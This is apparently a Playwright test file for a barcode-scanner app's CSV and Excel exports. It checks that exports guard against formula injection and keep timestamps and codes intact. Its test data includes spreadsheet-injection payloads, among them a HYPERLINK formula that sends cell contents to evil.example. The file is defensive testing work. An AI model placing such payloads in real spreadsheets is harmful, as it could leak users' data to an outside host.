// The tables the app writes, opened as a spreadsheet opens them: CSV cells that a
// spreadsheet would run are guarded (and the app's own import takes the guard off
// again), times come also in ISO 8601, and each table also saves as a workbook
// whose codes are exactly the codes and whose times are date cells in local time.
import type { Page } from '@playwright/test';
import ExcelJS from 'exceljs';
import { obreApp } from './support/app';
import { llibreBaixat } from './support/excel';
import { entrada, obreHistorial, posaHistorial } from './support/historial';
import { baixada, carregaEnganxada, llegeixAmbLector, llegeixCsv, obreImportacio, triaFitxer } from './support/llistes';
import { expect, test } from './support/proves';
import { celText } from '../src/excel/llibre';

// a clock that is not UTC, and has summer time
test.use({ timezoneId: 'Europe/Madrid' });

// codes a spreadsheet runs as formulas, or changes as numbers
const HOSTILS = [
  '=HYPERLINK("https://evil.example/?d="&A1;"Obre")',
  '+1+1',
  '-2+3',
  '@SUM(1+1)',
  "'=1+1",
  '0012345678905',
  '036000291452',
  '+34600111222',
];
const guardat = (s: string) => (/^'*[=+\-@\t\r]/.test(s) ? "'" + s : s);
/** 24 December 2026 at 17:29:05 and 1 July 2026 at 08:00 in Madrid. */
const HIVERN = Date.UTC(2026, 11, 24, 16, 29, 5);
const ESTIU = Date.UTC(2026, 6, 1, 6, 0, 0);

const fila = (ws: ExcelJS.Worksheet, n: number) => (ws.getRow(n).values as unknown[]).slice(1);
/** Every row of a sheet as its cell values (dates as ISO text of their fields). */
const files = (ws: ExcelJS.Worksheet) =>
  Array.from({ length: ws.rowCount }, (_, i) => fila(ws, i + 1).map((v) => (v instanceof Date ? v.toISOString() : v)));

test('the history: the guarded CSV with its ISO column, and the workbook with the same columns, from the dialog and the selection', async ({
  page,
}) => {
  await posaHistorial(
    page,
    HOSTILS.map((text, i) =>
      entrada(i, { text, t: i % 2 ? ESTIU : HIVERN, cops: i + 1, nota: i === 1 ? '=nota' : '' }),
    ),
  );
  await obreApp(page);
  await obreHistorial(page);
  await page.locator('#h-exporta').click();
  // the dialog says what the apostrophe is
  await expect(page.locator('#modal .guarda-csv')).toContainText("porta un apòstrof (') al davant");
  const csv = llegeixCsv(
    (await baixada(page, () => page.locator('#modal').getByRole('button', { name: '📊 CSV (Excel)' }).click())).bytes,
  );
  expect(csv[0]).toEqual([
    'Data',
    'Data (ISO 8601)',
    'Codi',
    'Format',
    'Tipus',
    'Producte',
    'Vegades',
    'Favorit',
    'Nota',
    'Origen',
  ]);
  expect(csv.slice(1).map((f) => f[2])).toEqual(HOSTILS.map(guardat));
  expect(csv.slice(1).map((f) => f[1])).toEqual(
    HOSTILS.map((_, i) => (i % 2 ? '2026-07-01T08:00:00+02:00' : '2026-12-24T17:29:05+01:00')),
  );
  expect(csv[2][8]).toBe("'=nota");
  for (const f of csv) for (const c of f) expect(c).not.toMatch(/^[=+\-@\t\r]/);

  await page.locator('#h-exporta').click();
  const { nom, ws } = await llibreBaixat(page, () =>
    page.locator('#modal').getByRole('button', { name: '📗 Excel (.xlsx)' }).click(),
  );
  expect(nom).toMatch(/^historial_\d{4}-\d{2}-\d{2}_\d{2}-\d{2}\.xlsx$/);
  await expect(page.locator('#modal')).toBeHidden();
  expect(fila(ws, 1)).toEqual(csv[0]);
  expect(ws.rowCount).toBe(csv.length);
  HOSTILS.forEach((text, i) => {
    const r = fila(ws, i + 2);
    expect(r[2]).toBe(text);
    // the date cell holds the clock's time; the ISO column is the CSV's
    expect((r[0] as Date).toISOString()).toBe(i % 2 ? '2026-07-01T08:00:00.000Z' : '2026-12-24T17:29:05.000Z');
    expect(r[1]).toBe(csv[i + 1][1]);
    expect(r[6]).toBe(i + 1);
  });
  expect(ws.views[0]).toMatchObject({ state: 'frozen', ySplit: 1 });
  expect(ws.getColumn(3).width).toBeGreaterThan(40);

  // the selection bar's workbook: the chosen entries only
  await page.locator('#h-selecciona').click();
  await page.locator('#h-llista .h-linia').nth(5).click();
  const sel = await llibreBaixat(page, () => page.locator('#h-sel-xlsx').click());
  expect(files(sel.ws).map((f) => f[2])).toEqual(['Codi', '0012345678905']);
});

test('the session list: the guarded CSV with its ISO column, the workbook with numbers and dates', async ({ page }) => {
  await obreApp(page);
  await page.locator('#mode-continu').check();
  await llegeixAmbLector(page, ['=1+1', '+34600111222', '0012345678905', '=1+1']);
  await expect(page.locator('#sessio .guarda-csv')).toBeVisible();
  const csv = llegeixCsv((await baixada(page, () => page.locator('#sessio-csv').click())).bytes);
  expect(csv[0]).toEqual(['Codi', 'Producte', 'Format', 'Quantitat', 'Ubicació', 'Nota', 'Hora', 'Hora (ISO 8601)']);
  // oldest first: the code read again moved up the list
  expect(csv.slice(1).map((f) => [f[0], f[3]])).toEqual([
    ["'+34600111222", '1'],
    ['0012345678905', '1'],
    ["'=1+1", '2'],
  ]);
  for (const f of csv.slice(1)) expect(f[7]).toMatch(/^\d{4}-\d{2}-\d{2}T\d{2}:\d{2}:\d{2}\+0[12]:00$/);
  const { nom, ws } = await llibreBaixat(page, () => page.locator('#sessio-xlsx').click());
  expect(nom).toMatch(/^inventari_\d{4}-\d{2}-\d{2}_\d{2}-\d{2}\.xlsx$/);
  expect(fila(ws, 1)).toEqual(csv[0]);
  expect(
    files(ws)
      .slice(1)
      .map((f) => [f[0], f[3]]),
  ).toEqual([
    ['+34600111222', 1],
    ['0012345678905', 1],
    ['=1+1', 2],
  ]);
  // the date cell and the ISO text are the same moment, the cell in local time
  const [hora, iso] = fila(ws, 2).slice(6) as [Date, string];
  expect(hora.toISOString().slice(0, 19)).toBe(iso.slice(0, 19));
});

/** The check list loaded now, as stored. */
const codisDesats = (page: Page) =>
  page.evaluate(() => JSON.parse(localStorage.getItem('quilvaro-escaner-llista') ?? 'null')?.codis);

test('the check list: exported as CSV and as a workbook, each imported again gives back the codes', async ({
  page,
}) => {
  const codis = ['=1+1', '+1+1', '-2+3', '@SUM(1+1)', '0012345678905', '036000291452', '+34600111222'];
  await obreApp(page);
  await carregaEnganxada(page, ['Codi', ...codis].join('\n'));
  await llegeixAmbLector(page, ['=1+1', '@fora']);
  const esperats = [...codis.map((c) => ({ c, n: '' })), { c: '@fora', n: '' }];

  const { nom, bytes } = await baixada(page, () =>
    page.locator('#llista').getByRole('button', { name: '⬇️ CSV' }).click(),
  );
  expect(nom).toMatch(/^comprovacio_.*\.csv$/);
  const csv = llegeixCsv(bytes);
  expect(csv.slice(1).map((f) => f[0])).toEqual([...codis, '@fora'].map(guardat));
  expect(csv[1].slice(2)).toEqual(['Trobat', '1']);
  await obreImportacio(page);
  await triaFitxer(page, { name: nom, mimeType: 'text/csv', buffer: bytes });
  await page.getByRole('button', { name: 'Comença a comprovar' }).click();
  await expect(page.locator('#avis')).toHaveText('Llista carregada: 8 codis');
  await expect.poll(() => codisDesats(page)).toEqual(esperats);

  // from the detail dialog, as a workbook; imported again, the same codes
  await page.locator('#llista').getByRole('button', { name: '📋 Detall' }).click();
  await expect(page.locator('#modal .guarda-csv')).toBeVisible();
  const llibre = await baixada(page, () =>
    page.locator('#modal').getByRole('button', { name: '⬇️ Exporta el resultat (Excel)' }).click(),
  );
  expect(llibre.nom).toMatch(/^comprovacio_.*\.xlsx$/);
  const wb = new ExcelJS.Workbook();
  await wb.xlsx.load(llibre.bytes as unknown as ArrayBuffer);
  expect(files(wb.worksheets[0])).toEqual([
    ['Codi', 'Nom', 'Estat', 'Vegades'],
    ...esperats.map((x) => [x.c, undefined, 'Falta', 0]),
  ]);
  await page.keyboard.press('Escape');
  await obreImportacio(page);
  await triaFitxer(page, {
    name: llibre.nom,
    mimeType: 'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet',
    buffer: llibre.bytes,
  });
  await page.getByRole('button', { name: 'Comença a comprovar' }).click();
  await expect.poll(() => codisDesats(page)).toEqual(esperats);
  // the panel's own button saves the workbook too
  const panell = await llibreBaixat(page, () =>
    page.locator('#llista').getByRole('button', { name: '⬇️ Excel' }).click(),
  );
  expect(files(panell.ws).map((f) => f[0])).toEqual(['Codi', ...esperats.map((x) => x.c)]);
});

/**
 * A text cell as a spreadsheet program shows it: the sheet format writes characters
 * XML cannot hold as _xHHHH_, which exceljs undoes in shared strings but hands over
 * as written in inline strings, so the test undoes it.
 */
const xstring = (v: unknown) =>
  String(v).replace(/_x([0-9A-F]{4})_/g, (_, h: string) => String.fromCharCode(parseInt(h, 16)));

test('a code with control characters reaches the workbook and the CSV as its own characters', async ({ page }) => {
  expect(celText('A1', '\x1d')).not.toContain('\x1d');
  const MH10 = '[)>\x1e06\x1dP12345\x1e\x04';
  await posaHistorial(page, [entrada(0, { text: MH10, format: 'DataMatrix', ct: 'ISO15434' })]);
  await obreApp(page);
  await obreHistorial(page);
  await page.locator('#h-exporta').click();
  const { ws } = await llibreBaixat(page, () =>
    page.locator('#modal').getByRole('button', { name: '📗 Excel (.xlsx)' }).click(),
  );
  expect(xstring(fila(ws, 2)[2])).toBe(MH10);
});
